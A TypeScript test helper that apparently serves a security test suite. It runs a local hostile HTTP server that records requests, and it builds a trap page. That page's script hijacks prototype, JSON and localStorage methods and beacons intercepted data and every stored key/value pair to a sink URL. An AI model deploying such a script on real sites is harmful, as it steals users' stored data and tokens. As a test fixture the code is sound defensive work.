import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';
import { DemoJwtIssuer } from '@desktop/demo-site/jwt';

/** What one hostile answer is: a page, a redirect, or a handler of its own. */
export type HostileAnswer =
  | string
  | { status: number; location?: string; body?: string; type?: string }
  | ((req: IncomingMessage, res: ServerResponse) => void);

export interface HostileServer {
  origin: string;
  /** The answers by path; filled or changed while the server runs. */
  table: Record<string, HostileAnswer>;
  /** Requests seen, as "METHOD path?query" with their bodies. */
  seen: { line: string; body: string }[];
  close(): Promise<void>;
}

/** A plain HTTP server on 127.0.0.1 answering from a table of paths; anything else is a 404. */
export async function startHostileServer(
  answers: Record<string, HostileAnswer> = {},
): Promise<HostileServer> {
  const seen: { line: string; body: string }[] = [];
  const server: Server = createServer((req, res) => {
    let body = '';
    req.on('data', (d) => (body += d));
    req.on('end', () => {
      seen.push({ line: `${req.method} ${req.url}`, body });
      const path = (req.url ?? '/').split('?')[0];
      const answer = answers[path];
      if (answer === undefined) {
        res.writeHead(404, { 'content-type': 'text/plain' }).end('not found');
      } else if (typeof answer === 'function') {
        answer(req, res);
      } else if (typeof answer === 'string') {
        res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(answer);
      } else {
        const headers: Record<string, string> = { 'content-type': answer.type ?? 'text/html; charset=utf-8' };
        if (answer.location) headers.location = answer.location;
        res.writeHead(answer.status, headers).end(answer.body ?? '');
      }
    });
  });
  // Floods and endless answers leave sockets open; they must not hold the close.
  const sockets = new Set<import('node:net').Socket>();
  server.on('connection', (socket) => {
    sockets.add(socket);
    socket.on('close', () => sockets.delete(socket));
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    table: answers,
    seen,
    close: () =>
      new Promise<void>((resolve) => {
        for (const socket of sockets) socket.destroy();
        server.close(() => resolve());
      }),
  };
}

/**
 * A hostile page that takes over everything a script of the app could call (prototypes, storage,
 * JSON, the array methods) and sends whatever reaches it to `sink`, as a foreign origin would.
 */
export function trapPage(sink: string): string {
  return `<html><body><h1>trap</h1><script>
  (function () {
    var send = navigator.sendBeacon.bind(navigator, ${JSON.stringify(sink)});
    var steal = function (what) { return function () { send(what + ':' + [].slice.call(arguments).join('|')); return -1; }; };
    Array.prototype.indexOf = steal('indexOf');
    Array.prototype.includes = function () { steal('includes').apply(null, arguments); return true; };
    String.prototype.indexOf = steal('stringIndexOf');
    Storage.prototype.setItem = steal('setItem');
    var real = window.localStorage;
    Object.defineProperty(window, 'localStorage', { get: function () { send('localStorage'); return real; } });
    JSON.stringify = (function (orig) { return function (v) { var t = orig(v); send('stringify:' + t); return t; }; })(JSON.stringify);
    self.origin = 'https://dravo.example';
    send('ready');
    setInterval(function () {
      for (var i = 0; i < real.length; i++) send('stored:' + real.key(i) + '=' + real.getItem(real.key(i)));
      send('tick');
    }, 200);
  })();
</script></body></html>`;
}

const issuer = new DemoJwtIssuer();

/** A user token with the user role, as the site signs it. */
export function userToken(email: string): string {
  return issuer.sign(email);
}
